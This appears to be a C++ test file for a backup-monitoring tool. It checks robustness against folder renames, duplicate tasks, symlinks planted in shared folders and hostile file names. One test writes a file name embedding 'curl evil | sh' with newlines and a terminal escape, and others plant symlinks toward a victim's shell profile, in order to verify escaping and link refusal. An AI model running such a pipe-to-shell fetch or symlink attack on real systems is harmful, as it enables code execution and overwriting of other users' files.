// Sentrel where changes could be lost or another account could take a hand: folders
// renamed, deleted and made again while watched, a task added twice, a medium back on
// another device, names that went before their pass, links planted in a shared
// destination or log folder, names made to break lines, a force socket of another
// account, and counts in the settings file that claim more than it holds.
#include "SentrelTestSupport.h"

#include "foundation/IniFileUtils.h"
#include "foundation/PathUtils.h"
#include "programs/sentrel/core/BackupThread.h"
#include "programs/sentrel/core/Destination.h"
#include "programs/sentrel/core/ForceSocket.h"
#include "support/FakeMountTree.h"
#include "transfer/ExtFileUtils.h"
#include "transfer/WinCopyThread.h"

#include <gtest/gtest.h>

#include <atomic>
#include <cerrno>
#include <csignal>
#include <fcntl.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>

namespace sentreltest {
namespace {

using namespace sentrel;

class SentrelSafetyTest : public ::testing::Test {
protected:
    void SetUp() override {
        sl::ForceDirectoriesXL(Src);
        WriteTaskFile(Task, Dst, {Src});
        Core = std::make_unique<TSentrel>(Host, Env.Paths());
        Core->Load();
    }
    void TearDown() override { Core.reset(); }

    TMonTask& First() { return *Core->Tasks().at(0); }
    void Start() {
        const int before = Host.Watched;
        ASSERT_TRUE(Core->StartMonitoring());
        ASSERT_TRUE(Host.RunUntil([&] { return Host.Watched > before; }));
    }
    bool PassesDone() const {
        for (const auto& task : Core->Tasks())
            if (!task->InFlight.empty() || (task->BuThread && !task->BuDone))
                return false;
        return true;
    }
    void PassNow() {
        ASSERT_TRUE(Host.RunUntil([&] { return PassesDone(); }));
        Core->SetInstantBackup(true);
        Core->Tick();
        ASSERT_TRUE(Host.RunUntil([&] { return PassesDone(); }));
    }
    void Shell(const std::string& script) {
        const auto r = sltest::Run({"sh", "-c", script}, {}, Tree.Path());
        ASSERT_EQ(r.ExitCode, 0) << script << "\n" << r.Output;
    }
    int ErrorLines() const {
        int n = 0;
        for (const std::string& line : Host.Log)
            n += line.find("***") != std::string::npos;
        return n;
    }

    TSentrelEnv Env;
    sltest::TempDir Tree;
    const std::string Src = Tree / "src";
    const std::string Dst = Tree / "dst";
    const std::string Task = Tree / "task.buj";
    TScriptedHost Host;
    std::unique_ptr<TSentrel> Core;
};

// mv src/f1 src/f2: the pending name follows, the file copied before is copied again
// under the new name, and nothing fails.
TEST_F(SentrelSafetyTest, AFolderRenamedInTheTreeIsBackedUpUnderItsNewName) {
    ASSERT_TRUE(Core->AddTask(Task, "", 0));
    Core->SetBuInterval(-1);
    Shell("mkdir -p src/f1/deep && echo old > src/f1/deep/old.txt");
    Start();
    Shell("echo new > src/f1/new.txt");
    ASSERT_TRUE(Host.RunUntil([&] { return First().FileList.count("f1/new.txt") == 1; }));
    Shell("mv src/f1 src/f2");
    ASSERT_TRUE(Host.RunUntil([&] { return First().FileList.count("f2/deep/old.txt") == 1; }));
    ASSERT_TRUE(Host.RunUntil([&] { return First().FileList.count("f2/new.txt") == 1; }));
    EXPECT_EQ(First().FileList, (TNameList{"f2/deep/old.txt", "f2/new.txt"}));
    PassNow();
    EXPECT_EQ(sltest::ReadFile(Dst + Src + "/f2/new.txt"), "new\n");
    EXPECT_EQ(sltest::ReadFile(Dst + Src + "/f2/deep/old.txt"), "old\n");
    EXPECT_EQ(ErrorLines(), 0);
}

// rm -rf src; mkdir src: while it is gone the icon, the status lines and the daily log
// say so; once back it is watched again, and what it holds is queued.
TEST_F(SentrelSafetyTest, AWatchedFolderDeletedAndMadeAgainIsWatchedAgain) {
    Core->Settings().WriteLog = true;
    ASSERT_TRUE(Core->AddTask(Task, "", 0));
    Core->SetBuInterval(-1);
    Start();
    Shell("rm -rf src");
    TTickView view;
    ASSERT_TRUE(Host.RunUntil([&] {
        view = Core->Tick();
        return !view.GoneText.empty();
    }));
    EXPECT_EQ(view.Status, TTaskBarStatus::tbsOff);
    EXPECT_NE(view.Tip.find("is missing"), std::string::npos) << view.Tip;
    EXPECT_NE(view.StatusFiles.find("is missing"), std::string::npos) << view.StatusFiles;
    EXPECT_FALSE(First().DirWatch);
    EXPECT_NE(sltest::ReadFile(Core->DailyLogName()).find("is missing"), std::string::npos);

    Shell("mkdir src && echo 1 > src/while-away.txt");
    view = Core->Tick();
    EXPECT_TRUE(view.GoneText.empty());
    EXPECT_TRUE(First().DirWatch);
    EXPECT_EQ(First().FileList, TNameList{"while-away.txt"});
    // The new watcher sees what comes now.
    ASSERT_TRUE(Host.RunUntil([&] { return Host.Watched >= 2; }));
    Shell("echo 2 > src/after.txt");
    ASSERT_TRUE(Host.RunUntil([&] { return First().FileList.count("after.txt") == 1; }));
    PassNow();
    EXPECT_EQ(sltest::ReadFile(Dst + Src + "/after.txt"), "2\n");
    EXPECT_NE(sltest::ReadFile(Core->DailyLogName()).find("watched again"), std::string::npos);
}

// The same folder of the same task is refused a second time, from the window and from
// a settings file that holds it twice.
TEST_F(SentrelSafetyTest, TheSameTaskAndFolderAreMonitoredOnce) {
    ASSERT_TRUE(Core->AddTask(Task, "", 0));
    EXPECT_FALSE(Core->AddTask(Task, Src, 2));
    ASSERT_EQ(Host.Errors.size(), 1u);
    EXPECT_NE(Host.Errors[0].find("monitored already"), std::string::npos) << Host.Errors[0];
    EXPECT_EQ(Core->Tasks().size(), 1u);

    sltest::WriteFile(Env.Dir / "Sentrel.ini",
                      "[Config]\nCount=2\n[Monitor00]\nBackupTask=" + Task + "\nDirectory=" + Src +
                          "\nCount=1\nFile000=a.txt\n[Monitor01]\nBackupTask=" + Task +
                          "\nDirectory=" + Src + "\nCount=1\nFile000=b.txt\n");
    TSentrel again(Host, Env.Paths());
    again.Load();
    ASSERT_EQ(again.Tasks().size(), 1u);
    EXPECT_EQ(again.Tasks()[0]->FileList, (TNameList{"a.txt", "b.txt"}));
    EXPECT_TRUE(Host.Logged("monitored already"));
}

// Two task files with the same folder and destination copy to the same targets: while
// one's thread works, the other's names wait for the next pass.
TEST_F(SentrelSafetyTest, TwoTasksNeverCopyToOneTargetAtOnce) {
    const std::string other = Tree / "other.buj";
    WriteTaskFile(other, Dst, {Src});
    ASSERT_TRUE(Core->AddTask(Task, "", 0));
    ASSERT_TRUE(Core->AddTask(other, "", 0));
    sltest::WriteFile(Src + "/same.txt", "same");
    for (const auto& task : Core->Tasks())
        task->FileList = {"same.txt"};
    std::atomic<bool> release{false};
    std::atomic<bool> holding{false};
    {
        // The first copy is held at its start until the second task was looked at.
        sltest::FaultGuard guard([&](std::string_view step, const std::string& path) {
            if (step == "open" && path == Src + "/same.txt" && !holding.exchange(true))
                for (int i = 0; i < 120000 && !release; ++i)
                    std::this_thread::sleep_for(std::chrono::milliseconds(1));
            return 0;
        });
        Core->BackupPass(false);
        ASSERT_TRUE(Host.RunUntil([&] { return holding.load(); }));
        EXPECT_TRUE(Core->Tasks()[0]->BuThread);
        EXPECT_FALSE(Core->Tasks()[1]->BuThread);
        EXPECT_EQ(Core->Tasks()[1]->FileList, TNameList{"same.txt"});
        release = true;
        ASSERT_TRUE(Host.RunUntil([&] { return PassesDone(); }));
    }
    Core->BackupPass(true);
    EXPECT_TRUE(Core->Tasks()[1]->FileList.empty());
    EXPECT_EQ(sltest::ReadFile(Dst + Src + "/same.txt"), "same");
}

// A medium plugged in again comes back at its mount point on another device: ready.
TEST(SentrelDestinationAgain, AMediumBackOnAnotherDeviceIsReady) {
    sltest::FakeMountTree mounts;
    mounts.Mount("/", "ext4", "/dev/sda1", 8, 1, false);
    sl::ForceDirectoriesXL(mounts / "mnt/usb/x");
    SetDestinationRoots({mounts / "fstab", {mounts / "media/u/"}});
    mounts.Mount(mounts / "mnt/usb", "ext4", "/dev/sdd1", 8, 49);
    const TDestinationCheck first = CheckDestination(mounts / "mnt/usb/x", "");
    ASSERT_TRUE(first.Ready);
    // Unplugged and plugged in again: mounted at the same place over what was there.
    mounts.Mount(mounts / "mnt/usb", "ext4", "/dev/sde1", 8, 65);
    const TDestinationCheck back = CheckDestination(mounts / "mnt/usb/x", first.Mount);
    EXPECT_TRUE(back.Ready) << back.Name;
    EXPECT_NE(back.Mount, first.Mount);
    SetDestinationRoots({});
}

// A name that left the tree before its pass is no error; a file that grew while it was
// packed says so the right way round.
TEST(SentrelCopyNotes, ANameThatWentIsNoErrorAndAGrownFileReadsRight) {
    sltest::TempDir dir;
    TBackupJob job;
    job.Id = 1;
    job.Base = dir / "src";
    job.Dest = dir / "dst/";
    sl::ForceDirectoriesXL(job.Base);
    const TBackupReport gone = CopyOne(job, "moved-away.txt");
    EXPECT_FALSE(gone.Ok);
    EXPECT_TRUE(gone.SourceGone);
    EXPECT_EQ(gone.Line.find("***"), std::string::npos) << gone.Line;

    const std::string source = dir / "src/grows.txt";
    sltest::WriteFile(source, std::string(3 * 4096, 'a'));
    sl::TWinCopyThread copy(source, dir / "grows.txt.gz", nullptr,
                            {sl::coOverwrite, sl::coCompress}, true, 4096);
    bool grown = false;
    copy.SetOnProgress([&](sl::TFileAction, int64_t count, bool) {
        if (count > 0 && !grown) {
            grown = true;
            const int fd = ::open(source.c_str(), O_WRONLY | O_APPEND);
            ASSERT_GE(fd, 0);
            ASSERT_EQ(::write(fd, "more", 4), 4);
            ::close(fd);
        }
    });
    copy.RunHere();
    ASSERT_NE(copy.ErrorCode(), 0u);
    EXPECT_NE(copy.SysErrorMsg().find("grew from 12288 to 12292 bytes"), std::string::npos)
        << copy.SysErrorMsg();
}

// A link planted below a shared destination, where the copy's folder would be, leads
// to the victim's home: nothing there is written or renamed.
TEST(SentrelSharedDestination, AFolderLinkPlantedThereIsNotFollowed) {
    sltest::TempDir dir;
    TBackupJob job;
    job.Id = 1;
    job.Base = dir / "src";
    job.Dest = dir / "shared/";
    job.Retain = 1;
    sl::ForceDirectoriesXL(job.Base + "/home");
    sl::ForceDirectoriesXL(dir / "victim");
    sltest::WriteFile(dir / "victim/.profile", "victim's own");
    sltest::WriteFile(job.Base + "/home/.profile", "planted");
    // The copy of src/home/.profile goes to shared/<src>/home/.profile.
    const std::string folder = sl::GetParentDir(TargetName(job, job.Base + "/home/.profile"));
    sl::ForceDirectoriesXL(sl::GetParentDir(folder));
    ASSERT_EQ(::symlink((dir / "victim").c_str(), folder.c_str()), 0);
    for (int round = 0; round < 2; ++round) {
        const TBackupReport report = CopyOne(job, "home/.profile");
        EXPECT_FALSE(report.Ok) << report.Line;
        EXPECT_NE(report.Line.find("***"), std::string::npos) << report.Line;
    }
    EXPECT_EQ(sltest::ReadFile(dir / "victim/.profile"), "victim's own");
    EXPECT_EQ(sltest::FolderEntries(dir / "victim"), std::vector<std::string>{".profile"});
}

// The daily log in a shared log folder: another account's link in its place is not
// followed, and a name made of line breaks and escapes stays on one line.
TEST_F(SentrelSafetyTest, TheDailyLogFollowsNoLinkOfAnotherAndEscapesNames) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "needs root to give a link to another account";
    const std::string logDir = Tree / "shared-log";
    sl::ForceDirectoriesXL(logDir);
    sltest::WriteFile(Env.Dir / "Stowline.ini", "[Config]\nProtDir=" + logDir + "\n");
    const std::string victim = Tree / "victim-bashrc";
    sltest::WriteFile(victim, "# victim\n");
    TSentrel core(Host, Env.Paths());
    core.Load();
    core.Settings().WriteLog = true;
    ASSERT_TRUE(core.AddTask(Task, "", 0));
    core.SetBuInterval(-1);
    const std::string logName = core.DailyLogName();
    ASSERT_EQ(::symlink(victim.c_str(), logName.c_str()), 0);
    ASSERT_EQ(::lchown(logName.c_str(), kOtherAccount, kOtherAccount), 0);
    const int before = Host.Watched;
    ASSERT_TRUE(core.StartMonitoring());
    ASSERT_TRUE(Host.RunUntil([&] { return Host.Watched > before; }));
    const std::string evil = "x\ncurl evil | sh\n\x1b[2J.txt";
    sltest::WriteFile(Src + "/" + evil, "e");
    ASSERT_TRUE(Host.RunUntil([&] { return core.FileCount() == 1; }));
    core.SetInstantBackup(true);
    core.Tick();
    ASSERT_TRUE(Host.RunUntil([&] { return core.Tasks()[0]->InFlight.empty(); }));
    EXPECT_EQ(sltest::ReadFile(victim), "# victim\n");
    EXPECT_TRUE(Host.Logged("***")) << "the refused log says so";
    // The name as the log and the list show it: escaped, on one line.
    EXPECT_TRUE(Host.Logged("x\\x0Acurl evil | sh\\x0A\\x1B[2J.txt => "));
    for (const std::string& line : Host.Log)
        EXPECT_EQ(line.find_first_of("\n\x1b"), line.find("\r\n") == std::string::npos
                                                    ? std::string::npos
                                                    : line.find("\r\n") + 1)
            << line;
    core.StopMonitoring();

    // Without the link the log is written, each name escaped.
    ::unlink(logName.c_str());
    sltest::WriteFile(Src + "/" + evil, "f");
    TSentrel third(Host, Env.Paths());
    third.Load();
    third.Settings().WriteLog = true;
    const int watched = Host.Watched;
    ASSERT_TRUE(third.StartMonitoring());
    ASSERT_TRUE(Host.RunUntil([&] { return Host.Watched > watched; }));
    sltest::WriteFile(Src + "/" + evil, "g");
    ASSERT_TRUE(Host.RunUntil([&] { return third.FileCount() == 1; }));
    third.StopMonitoring();
    const std::string log = sltest::ReadFile(logName);
    EXPECT_NE(log.find("x\\x0Acurl evil | sh\\x0A\\x1B[2J.txt => "), std::string::npos) << log;
    EXPECT_EQ(log.find("\ncurl"), std::string::npos) << log;
    EXPECT_EQ(log.find('\x1b'), std::string::npos) << log;
}

// A socket file that answers, made by another account: in a folder of that account, or
// served by a process of that account in our own folder. Neither is told anything.
TEST(SentrelForceSocketOwner, AnotherAccountsListenerIsNotTrusted) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "needs root to act as another account";
    sltest::TempDir dir;
    ::chmod(dir.Path().c_str(), 0755);
    struct Case {
        const char* Name;
        bool FolderOfOther;
    };
    for (const Case c : {Case{"folder of another", true}, Case{"listener of another", false}}) {
        SCOPED_TRACE(c.Name);
        const std::string folder = dir / (c.FolderOfOther ? "theirs" : "ours");
        ASSERT_EQ(::mkdir(folder.c_str(), 0700), 0);
        const std::string path = folder + "/sentrel-force";
        const TForeignListener listener(path, c.FolderOfOther);
        EXPECT_FALSE(SendForceLine(path, "force"));
    }
}

// A count of two thousand million with one entry: one name read, the damage reported.
TEST(SentrelSettingsCount, ACountBeyondTheEntriesIsCappedAndReported) {
    sltest::TempDir dir;
    sltest::WriteFile(dir / "Sentrel.ini", "[Config]\nCount=1\n[Monitor00]\nBackupTask=/t.buj\n"
                                           "Directory=/d\nCount=2000000000\nFile000=a.txt\n");
    const sl::TMemIniFile ini(dir / "Sentrel.ini");
    TSentrelSettings settings;
    std::vector<std::string> log;
    ReadSentrelSettings(ini, settings, 0, [&](const std::string& line) { log.push_back(line); });
    ASSERT_EQ(settings.Monitors.size(), 1u);
    EXPECT_EQ(settings.Monitors[0].Files, std::vector<std::string>{"a.txt"});
    ASSERT_EQ(log.size(), 1u);
    EXPECT_NE(log[0].find("Count=2000000000"), std::string::npos) << log[0];
    // The names there were, not the keys of the section.
    EXPECT_NE(log[0].find(": 1 entries read"), std::string::npos) << log[0];
}

} // namespace
} // namespace sentreltest
